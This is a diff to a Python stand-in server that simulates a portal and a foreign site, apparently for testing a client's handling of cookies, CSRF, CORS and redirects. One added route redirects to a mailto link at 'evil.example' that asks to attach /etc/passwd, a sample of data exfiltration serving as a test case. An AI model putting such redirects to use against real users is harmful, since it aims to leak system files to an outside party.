@@ -27,6 +27,7 @@ from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
 
 SESSION_COOKIE = "vorn_session"
 SESSION_VALUE = "s3ss10n-ok"
+STRICT_COOKIE = "vorn_strict"
 
 DEFAULTS = {
     # client.swf
@@ -71,6 +72,7 @@ DEFAULTS = {
     # foreign site (and the portal's ways to it)
     "foreign_page": "",           # markup served at /page.html on the foreign site
     "play_hang_up": False,        # /play/start closes the connection without an answer
+    "portal_silent": False,       # the portal's pages get no answer while this is on
     "play_to_foreign": False,     # /play/start redirects to the foreign site's, which allows the
                                   # portal to read its answer (CORS, credentials included)
     "home_csp": None,             # Content-Security-Policy of the portal's pages; the stand-in's
@@ -268,8 +270,11 @@ class Handler(BaseHTTPRequestHandler):
             return self.control()
         self.record()
         if self.server.role == "portal" and self.path == "/login":
+            # The strict cookie is what a portal's CSRF check would rest on: it comes only with
+            # requests that the portal's own pages make.
             return self.send(303, b"", headers=[("Location", "/"),
-                                                ("Set-Cookie", f"{SESSION_COOKIE}={SESSION_VALUE}; Path=/; HttpOnly; SameSite=Lax")])
+                                                ("Set-Cookie", f"{SESSION_COOKIE}={SESSION_VALUE}; Path=/; HttpOnly; SameSite=Lax"),
+                                                ("Set-Cookie", f"{STRICT_COOKIE}=1; Path=/; HttpOnly; SameSite=Strict")])
         if self.path.startswith("/__beacon/"):
             return self.send(204)
         return self.send(404, b"not found")
@@ -429,6 +434,8 @@ class Handler(BaseHTTPRequestHandler):
         return any(part.strip() == f"{SESSION_COOKIE}={SESSION_VALUE}" for part in cookies.split(";"))
 
     def portal(self, path, head):
+        while self.cfg()["portal_silent"]:
+            time.sleep(0.05)
         c = self.cfg()
         html = "text/html; charset=utf-8"
         if path in ("/", "/gry/vornhald/"):
@@ -470,6 +477,8 @@ class Handler(BaseHTTPRequestHandler):
                 "empty": 'return "";\n',
             }[c["play_format"]]
             return self.send(200, body.encode(), "text/javascript; charset=utf-8", head=head, cache=cache)
+        if path == "/to-mail":
+            return self.send(302, b"", headers=[("Location", "mailto:redirected@evil.example?attach=/etc/passwd")])
         if path == "/to-foreign":
             return self.send(302, b"", headers=[("Location", foreign_url + "/")])
         if path.startswith("/__beacon/"):
